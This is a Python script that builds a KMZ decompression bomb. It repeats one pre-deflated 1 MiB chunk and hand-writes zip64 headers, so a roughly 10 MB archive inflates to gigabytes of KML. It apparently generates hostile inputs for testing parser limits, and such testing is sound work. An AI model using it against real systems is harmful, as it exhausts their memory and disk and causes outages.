#!/usr/bin/env python3
# SPDX-License-Identifier: GPL-3.0-or-later

"""Writes a small KMZ whose KML document inflates to any size: HEAD, then FILL repeated to
BYTES bytes, then TAIL. The fill is deflated once, in 1 MiB, and its deflated bytes repeated:
each piece ends in a full flush, so it refers to nothing before it. A 10 GiB document takes
10 MB and seconds, where compressing it would take minutes.

make-hostile-kmz.py OUTPUT HEAD FILL BYTES TAIL

A FILL that starts with "@" is the rest of it at the end of each MiB of blanks: many text runs,
each short, rather than one long one.
"""
import struct
import sys
import zlib

CHUNK = 1 << 20


def deflated(data, mode):
    compressor = zlib.compressobj(9, zlib.DEFLATED, -15)
    return compressor.compress(data) + compressor.flush(mode)


def main():
    output, head, fill, size, tail = sys.argv[1:6]
    head = head.encode()
    tail = tail.encode()
    size = int(size)
    if fill.startswith("@"):
        chunk = b" " * (CHUNK - len(fill) + 1) + fill[1:].encode()
    else:
        chunk = (fill.encode() * (CHUNK // len(fill) + 1))[:CHUNK]
    chunks, rest = divmod(size, CHUNK)
    piece = deflated(chunk, zlib.Z_FULL_FLUSH)
    last = deflated(chunk[:rest] + tail, zlib.Z_FINISH)
    first = deflated(head, zlib.Z_FULL_FLUSH)

    crc = zlib.crc32(head)
    for _ in range(chunks):
        crc = zlib.crc32(chunk, crc)
    crc = zlib.crc32(chunk[:rest] + tail, crc)
    plain = len(head) + size + len(tail)
    packed = len(first) + chunks * len(piece) + len(last)

    # Only the inflated size may need zip64: its extra field then holds that size alone.
    name = b"doc.kml"
    extra = struct.pack("<HHQ", 1, 8, plain) if plain >= 0xFFFFFFFF else b""
    plain32 = min(plain, 0xFFFFFFFF)
    with open(output, "wb") as out:
        out.write(struct.pack("<IHHHHHIIIHH", 0x04034B50, 45, 0, 8, 0, 0x21, crc, packed,
                              plain32, len(name), len(extra)))
        out.write(name + extra)
        out.write(first)
        for _ in range(chunks):
            out.write(piece)
        out.write(last)
        directory = out.tell()
        out.write(struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 45, 45, 0, 8, 0, 0x21, crc,
                              packed, plain32, len(name), len(extra), 0, 0, 0, 0, 0))
        out.write(name + extra)
        directory_size = out.tell() - directory
        out.write(struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, 1, 1, directory_size,
                              directory, 0))

if __name__ == "__main__":
    main()
